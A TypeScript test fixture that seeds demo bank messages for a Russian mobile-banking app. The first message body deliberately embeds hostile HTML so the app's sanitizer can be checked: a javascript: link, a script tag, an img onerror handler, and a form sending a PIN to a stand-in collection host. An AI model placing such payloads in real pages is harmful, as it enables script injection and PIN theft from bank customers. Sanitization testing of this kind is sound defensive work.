import type { PdfContent } from './documents';

/** An attachment of a message, fetched by its uniqid. */
export interface LinkJson {
  title: string;
  uniqid: string;
}

/** One element of "message" in getMessagesForUser.json, and the answer of getMessageByUidForUser.json. */
export interface MessageJson {
  uid: string;
  title: string;
  body: string;
  sendDate: string;
  link?: LinkJson[];
}

export interface MessagesSeed {
  /** Newest first. */
  messages: MessageJson[];
  /** The attachments' files by uniqid. */
  messageFiles: Map<string, PdfContent>;
}

interface Attachment extends LinkJson {
  content: PdfContent;
}

interface MessageSeed extends Omit<MessageJson, 'link'> {
  attachments?: Attachment[];
}

function messagesSeed(seeds: readonly MessageSeed[]): MessagesSeed {
  const messageFiles = new Map<string, PdfContent>();
  const messages = seeds
    .map(({ attachments, ...message }): MessageJson => {
      for (const file of attachments ?? []) messageFiles.set(file.uniqid, file.content);
      return attachments ? { ...message, link: attachments.map(({ title, uniqid }) => ({ title, uniqid })) } : message;
    })
    .sort((a, b) => b.sendDate.localeCompare(a.sendDate));
  return { messages, messageFiles };
}

const p = (...paragraphs: string[]) => paragraphs.map((text) => `<p>${text}</p>`).join('');

/** The demo customer's messages. */
export function demoMessages(firstAndMiddleName: string, account: string): MessagesSeed {
  const dear = `Уважаемый(ая) ${firstAndMiddleName}!`;
  return messagesSeed([
    {
      uid: '9c1e2f4a7b3d5e60',
      title: 'Новые тарифы с 1 марта 2027 года',
      sendDate: '2026-12-30T10:15:00',
      // The bank's HTML as it comes: links of every kind, and parts the app must never run or show.
      body: [
        `<p>${dear}</p>`,
        '<p>С 1 марта 2027 года меняются <b>тарифы на переводы</b> между банками. Подробности — в приложенном файле',
        ' и <a href="https://www.corvalis.ru/tariffs/2027">на сайте банка</a>.</p>',
        '<ul><li>Переводы через СБП до 100 000 ₽ в месяц — бесплатно;</li><li>свыше — 0,5 % от суммы.</li></ul>',
        '<p><a href="javascript:parent.document.body.setAttribute(\'data-message-script\',\'ran\')">Подтвердить согласие</a></p>',
        '<p><a href="sbpay://tokenIntent/5f0c/success">Открыть в приложении СБП</a></p>',
        '<p><a href="https://qr.nspk.ru/AS1000670LSS7DN18SJQDNP4B05KLJL2?type=01&amp;sum=100000">Оплатить по QR-коду</a></p>',
        '<script>parent.document.body.setAttribute("data-message-script", "ran")</script>',
        '<img src="https://counter.example/pixel.gif" alt="" onerror="parent.document.body.setAttribute(\'data-message-script\',\'ran\')">',
        '<form action="https://collect.example/"><input name="pin"><button>Отправить код</button></form>',
        '<p>С уважением, АО «Корвалис»</p>',
      ].join(''),
      attachments: [
        {
          title: 'Тарифы на переводы с 01.03.2027',
          uniqid: 'f41a90c2d7e35b8c6a10',
          content: {
            title: 'Тарифы на переводы физических лиц с 01.03.2027',
            maxPages: 3,
            lines: Array.from({ length: 30 }, (_, i) => [
              `${i + 1}. Перевод в другой банк, сумма в месяц свыше ${(i + 1) * 100} 000 ₽`,
              `    комиссия ${(0.5 + i * 0.05).toFixed(2).replace('.', ',')} % от суммы, не более ${1500 + i * 50} ₽`,
            ]).flat(),
          },
        },
      ],
    },
    {
      uid: '643dd008e24956a5',
      title: 'График работы в новогодние праздники',
      sendDate: '2026-12-29T09:00:00',
      body: p(
        dear,
        'С 1 по 11 января 2027 года отделения банка работают по особому графику. Дежурные отделения открыты 3, 5 и 9 января с 10:00 до 16:00.',
        'Мобильный банк и переводы через СБП доступны круглосуточно.',
      ),
    },
    {
      uid: '6f81fc0f7587a49f',
      title: 'Изменение условий дистанционного обслуживания',
      sendDate: '2026-12-24T12:30:00',
      body: p(
        dear,
        'С 1 февраля 2027 года вступает в силу новая редакция Правил дистанционного банковского обслуживания.',
        'Ознакомьтесь с изменениями во вложениях. Если вы не согласны с изменениями, вы можете расторгнуть договор в любом отделении банка.',
      ),
      attachments: [
        {
          title: 'Правила ДБО (редакция от 01.02.2027)',
          uniqid: 'bc66191b58cfedb0ec92',
          content: {
            title: 'Правила дистанционного банковского обслуживания',
            lines: [
              'Редакция от 01.02.2027.',
              '1. Общие положения.',
              '1.1. Правила определяют порядок дистанционного обслуживания физических лиц.',
              '2. Подтверждение операций одноразовым паролем из СМС.',
            ],
          },
        },
        {
          title: 'Сравнительная таблица изменений',
          uniqid: 'd2312c480e93a4256ada',
          content: {
            title: 'Сравнительная таблица изменений Правил ДБО',
            lines: ['Пункт 2.4: срок действия одноразового пароля сокращён с 5 до 3 минут.', 'Пункт 5.1: добавлены переводы по QR-коду.'],
          },
        },
      ],
    },
    {
      uid: '2932332d773e37f4',
      title: 'Выписка по счёту за ноябрь 2026 года',
      sendDate: '2026-12-02T08:15:00',
      body: p(dear, `Выписка по счёту № ${account} за ноябрь 2026 года во вложении.`),
      attachments: [
        {
          title: `Выписка по счёту ${account} за ноябрь 2026`,
          uniqid: 'b3e19d63e3038d4ccb0f',
          content: {
            title: 'Выписка по счёту за ноябрь 2026 года',
            lines: [
              `Счёт: ${account}`,
              'Период: 01.11.2026 — 30.11.2026',
              'Входящий остаток: 162 418,90 RUB',
              'Поступления: 98 500,00 RUB',
              'Списания: 76 568,65 RUB',
              'Исходящий остаток: 184 350,25 RUB',
            ],
          },
        },
      ],
    },
    {
      uid: '08bfdbd80adc7b24',
      title: 'Ставки по вкладам повышены',
      sendDate: '2026-11-20T10:00:00',
      body: p(
        dear,
        'С 20 ноября ставка по вкладу «Надёжный» на срок от 367 дней — до <b>16,5 %</b> годовых.',
        'Откройте вклад в мобильном банке за пару минут.',
      ),
    },
    {
      uid: '3b6ff90f43e6246f',
      title: 'Напоминание о платеже по кредиту',
      sendDate: '2026-12-10T09:30:00',
      body: p(dear, 'Ближайший платёж по кредитному договору № КД-2024/0173845 — 15 января 2027 года, сумма 15 210,40 ₽.'),
    },
    {
      uid: '7db179fd541511d1',
      title: 'Кешбэк за ноябрь начислен',
      sendDate: '2026-12-05T11:45:00',
      body: p(dear, 'На вашу карту •••• 1234 зачислен кешбэк за ноябрь: 1 284,00 ₽.'),
    },
    {
      uid: '5eba119d904baca6',
      title: 'Осторожно: мошенники',
      sendDate: '2026-11-28T15:00:00',
      body: p(
        'Сотрудники банка никогда не спрашивают коды из СМС, ПИН-код и CVC-код карты.',
        'Если вам звонят от имени банка и просят перевести деньги на «безопасный счёт», положите трубку и позвоните нам по номеру на обороте карты.',
      ),
    },
    {
      uid: 'e5292f0600c9acee',
      title: 'Справка о процентах по вкладам за 2025 год',
      sendDate: '2026-02-01T10:00:00',
      body: p(dear, 'Справка о суммах процентов, выплаченных по вкладам в 2025 году, для налоговой декларации во вложении.'),
      attachments: [
        {
          title: 'Справка о процентах за 2025 год',
          uniqid: '43448a329ac11d0554b3',
          content: {
            title: 'Справка о процентах по вкладам за 2025 год',
            lines: ['Выплачено процентов: 18 240,55 RUB.', 'Необлагаемый доход: 210 000,00 RUB.', 'Налог к уплате: 0,00 RUB.'],
          },
        },
      ],
    },
    {
      uid: 'e32204d89fc4f360',
      title: 'Плановые технические работы',
      sendDate: '2026-12-11T18:00:00',
      body: p(
        '12 декабря с 02:00 до 05:00 по московскому времени мобильный банк может быть недоступен.',
        'Оплата картами в это время работает как обычно.',
      ),
    },
    {
      uid: '1f784213b50d7a9d',
      title: 'Новые тарифы по банковским картам',
      sendDate: '2026-10-15T09:00:00',
      body: p(dear, 'С 15 ноября 2026 года обслуживание карты «Корвалис Классик» бесплатно при остатке от 30 000 ₽.'),
      attachments: [
        {
          title: 'Тарифы по банковским картам',
          uniqid: 'eda3225a13a43dc80c01',
          content: {
            title: 'Тарифы по банковским картам',
            lines: ['Обслуживание карты: 0 RUB при остатке от 30 000 RUB, иначе 99 RUB в месяц.', 'Перевыпуск карты: 300 RUB.'],
          },
        },
      ],
    },
    {
      uid: '53528da6c53ad55f',
      title: 'Сделайте «Корвалис» банком по умолчанию для СБП',
      sendDate: '2026-09-03T13:20:00',
      body: p(
        dear,
        'Назначьте наш банк банком по умолчанию в Системе быстрых платежей, и переводы по номеру телефона будут приходить сразу на ваш счёт.',
        'Настройка: Профиль → СБП → Банк по умолчанию.',
      ),
    },
    {
      uid: 'f9a4cdfd349f0c9c',
      title: 'Добро пожаловать в мобильный банк',
      sendDate: '2019-05-20T16:40:00',
      body: p(dear, 'Спасибо, что выбрали «Корвалис». В мобильном банке вы можете платить, переводить и открывать вклады.'),
      attachments: [
        {
          title: 'Памятка клиента',
          uniqid: '367c56bbdaf2fbbaedfb',
          content: {
            title: 'Памятка клиента мобильного банка',
            lines: ['Не сообщайте никому коды из СМС.', 'Горячая линия: 8 800 000-00-00 (звонок бесплатный).'],
          },
        },
      ],
    },
  ]);
}

/** A customer who has only been welcomed. */
export function welcomeMessages(firstAndMiddleName: string): MessagesSeed {
  return messagesSeed([
    {
      uid: '49904df64a14924f',
      title: 'Добро пожаловать в мобильный банк',
      sendDate: '2023-06-19T12:05:00',
      body: p(`Уважаемый(ая) ${firstAndMiddleName}!`, 'Спасибо, что выбрали «Корвалис».'),
    },
  ]);
}
